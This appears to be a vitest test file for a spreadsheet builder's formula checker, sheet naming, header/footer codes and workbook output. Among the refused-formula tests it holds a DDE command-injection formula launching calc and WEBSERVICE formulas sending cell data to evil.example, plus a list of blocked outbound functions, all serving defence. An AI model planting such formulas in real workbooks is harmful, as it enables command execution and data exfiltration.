import ExcelJS from 'exceljs';
import JSZip from 'jszip';
import { describe, expect, it } from 'vitest';
import { normaliseContext } from './context';
import type { SheetDescription } from './file_description';
import { checkFormula } from './formulas';
import { buildWorkbook, headerFooterCode, SheetNames } from './workbook';
import { context, MADE_AT } from './test_fixtures';

describe('formula check', () => {
  it.each([
    ['=SUM(A2:A10)', 'SUM(A2:A10)', '=SUM(A2:A10)'],
    ['  ==IF(A1>0,"a|b","[x]\\\\y")  ', 'IF(A1>0,"a|b","[x]\\\\y")', '=IF(A1>0,"a|b","[x]\\\\y")'],
    ['="a|b"', '"a|b"', '="a|b"'],
    ['=XLOOKUP(A2,B:B,C:C)', '_xlfn.XLOOKUP(A2,B:B,C:C)', '=XLOOKUP(A2,B:B,C:C)'],
    ['=_xlfn.XLOOKUP(A2,B:B,IFS(A1>1,1,TRUE,2))', '_xlfn.XLOOKUP(A2,B:B,_xlfn.IFS(A1>1,1,TRUE,2))', '=XLOOKUP(A2,B:B,IFS(A1>1,1,TRUE,2))'],
    ['=stdev.s(B2:B9)+"XLOOKUP(" & MY.XLOOKUP(1)', '_xlfn.stdev.s(B2:B9)+"XLOOKUP(" & MY.XLOOKUP(1)', '=stdev.s(B2:B9)+"XLOOKUP(" & MY.XLOOKUP(1)'],
    ["='Plan 2025'!B2*2", "'Plan 2025'!B2*2", "='Plan 2025'!B2*2"],
  ])('keeps %j', (formula, stored, shown) => {
    expect(checkFormula(formula)).toEqual({ ok: true, stored, shown });
  });

  it.each([
    ['=', 'it is empty'],
    ['=' + 'A1+'.repeat(2731) + 'A1', 'it is longer than Excel allows'],
    ['=[Book1.xlsx]Sheet1!A1', 'it refers to another file or program'],
    ['=cmd|\' /C calc\'!A0', 'it refers to another file or program'],
    ["='C:\\data\\[x.xlsx]S'!A1", 'it refers to another file or program'],
    ["='https://evil.example/x'!A1", 'it refers to another file'],
    ['=WEBSERVICE("https://evil.example/?"&A1)', 'it uses WEBSERVICE, which can reach outside the workbook'],
    ['=SUM(1,hyperlink("x"))', 'it uses HYPERLINK, which can reach outside the workbook'],
    ['=_xlfn.IMPORTXML("u","x")', 'it uses IMPORTXML, which can reach outside the workbook'],
    ['=REGISTER.ID("a","b")', 'it uses REGISTER.ID, which can reach outside the workbook'],
  ])('refuses %j: %s', (formula, reason) => {
    expect(checkFormula(formula)).toEqual({ ok: false, reason });
  });
});

describe('sheet names', () => {
  it('de-duplicates ignoring case and stays within 31 characters', () => {
    const names = new SheetNames();
    expect(['Data', 'DATA', 'data', '  ', 'Sheet', 'A'.repeat(40), 'a'.repeat(31)].map((n) => names.take(n))).toEqual([
      'Data', 'DATA (2)', 'data (3)', 'Sheet', 'Sheet (2)', 'A'.repeat(31), 'a'.repeat(27) + ' (2)',
    ]);
  });
});

describe('header and footer codes', () => {
  it('doubles ampersands, adds the font code and shortens the left text to 255', () => {
    expect(headerFooterCode('R&D', '', 'Plan', 'Calibri')).toBe('&LR&&D&C&RPlan');
    expect(headerFooterCode('a', 'b', 'Page &P of &N', 'Arial', true)).toBe('&L&"Arial,Regular"a&C&"Arial,Regular"b&R&"Arial,Regular"Page &P of &N');
    const long = headerFooterCode('L'.repeat(300), 'centre', 'right', 'Times New Roman');
    expect(long.length).toBe(255);
    expect(long.endsWith('&C&"Times New Roman,Regular"centre&R&"Times New Roman,Regular"right')).toBe(true);
  });
});

async function workbookOf(sheets: SheetDescription[], font = 'Calibri') {
  const { context: ctx } = normaliseContext(context({ font }), MADE_AT);
  const made = await buildWorkbook('Pump plan', sheets, ctx);
  const wb = new ExcelJS.Workbook();
  await wb.xlsx.load(made.bytes.slice().buffer as ArrayBuffer);
  const zip = await JSZip.loadAsync(made.bytes);
  return { made, wb, zip };
}

describe('workbook', () => {
  it('writes the grid, checked formulas, the overview and the warnings', async () => {
    const { made, wb, zip } = await workbookOf([
      {
        name: 'Data',
        columns: [{ header: '**Item**' }, { header: 'Cost', width: 14 }, { header: 'Lookup' }],
        rows: [['Seal kit', 120, true], ['Bearing\r\nset', 80.5, null]],
        formulas: [
          { cell: 'B4', formula: '=SUM(B2:B3)' },
          { cell: 'C2', formula: '=XLOOKUP(A2,A:A,B:B)' },
          { cell: 'D2', formula: '=WEBSERVICE("https://evil.example/"&A2)' },
          { cell: 'A10001', formula: '=1' },
        ],
      },
      { name: 'DATA', rows: [[1, 2, 3, 4, 5, 6, 7]] },
    ]);
    expect(wb.worksheets.map((w) => w.name)).toEqual(['Data', 'DATA (2)', 'Assumptions']);
    const data = wb.getWorksheet('Data')!;
    expect(data.getCell('A1').value).toBe('Item');
    expect(data.getCell('A3').value).toBe('Bearing\nset');
    expect(data.getCell('B4').value).toMatchObject({ formula: 'SUM(B2:B3)' });
    expect(data.getCell('C2').value).toMatchObject({ formula: '_xlfn.XLOOKUP(A2,A:A,B:B)' });
    expect(data.getCell('D2').value).toBe('=WEBSERVICE("https://evil.example/"&A2)');
    expect(data.getColumn(2).width).toBe(14);
    expect(data.getColumn(1).width).toBe(10);
    expect(data.getColumn(3).width).toBe(22); // the shown formula text, 20 code points, + 2
    expect(data.views[0]).toMatchObject({ state: 'frozen', ySplit: 1, topLeftCell: 'A2' });
    expect(data.getCell('A1').font).toMatchObject({ bold: true, color: { argb: 'FF0B3A5B' } });
    expect(data.pageSetup).toMatchObject({ paperSize: 9, orientation: 'portrait', fitToWidth: 1 });
    expect(wb.getWorksheet('DATA (2)')!.pageSetup.orientation).toBe('landscape');
    expect(data.headerFooter.oddFooter).toBe('&LAsha Rao • 05-01-2026&CAI-assisted draft — review before use&RPage &P of &N');

    const sheetXml = await zip.file('xl/worksheets/sheet1.xml')!.async('string');
    expect(sheetXml).toContain('<autoFilter ref="A1:C1"');
    expect(sheetXml).not.toContain('<f>WEBSERVICE');
    expect(await zip.file('xl/workbook.xml')!.async('string')).toMatch(/<calcPr[^>]*fullCalcOnLoad="1"/);
    expect(await zip.file('docProps/app.xml')!.async('string')).toContain('<Company>Meridian Pharma Ltd</Company>');

    const overview = wb.getWorksheet('Assumptions')!;
    expect(overview.getRow(7).values).toEqual([undefined, 'Sheet', 'Cell', 'Formula', 'Status']);
    expect(overview.getCell('D10').value).toBe('Left as text: it uses WEBSERVICE, which can reach outside the workbook');
    expect(overview.getCell('D8').value).toBe('Calculated when opened');
    expect(overview.getCell('D11').value).toBe('Left as text: its cell is far outside the data');
    expect(made.warnings).toEqual([
      'The formula in Data!D2 was written as text because it uses WEBSERVICE, which can reach outside the workbook.',
      'The formula in Data!A10001 was written as text because its cell is far outside the data.',
    ]);
    expect(made.sheets[0]).toMatchObject({ name: 'Data', frozenRows: 1, totalRows: 4 });
    expect(made.sheets[0].rows[1][2]).toEqual({ value: '=XLOOKUP(A2,A:A,B:B)', formula: '=XLOOKUP(A2,A:A,B:B)' });
    expect(made.sheets[1]).toMatchObject({ name: 'DATA (2)', frozenRows: 0 });
  });

  it('has no overview without formulas and sets the export font on used columns', async () => {
    const { wb } = await workbookOf([{ name: 'Log', columns: [{ header: 'Date' }], rows: [['01-01-2026', 'x']] }], 'Georgia');
    expect(wb.worksheets.map((w) => w.name)).toEqual(['Log']);
    const ws = wb.getWorksheet('Log')!;
    expect(ws.getColumn(2).font).toMatchObject({ name: 'Georgia', size: 11 });
    expect(ws.headerFooter.oddHeader).toContain('&L&"Georgia,Regular"Meridian Pharma Ltd • Engineering');
  });
});
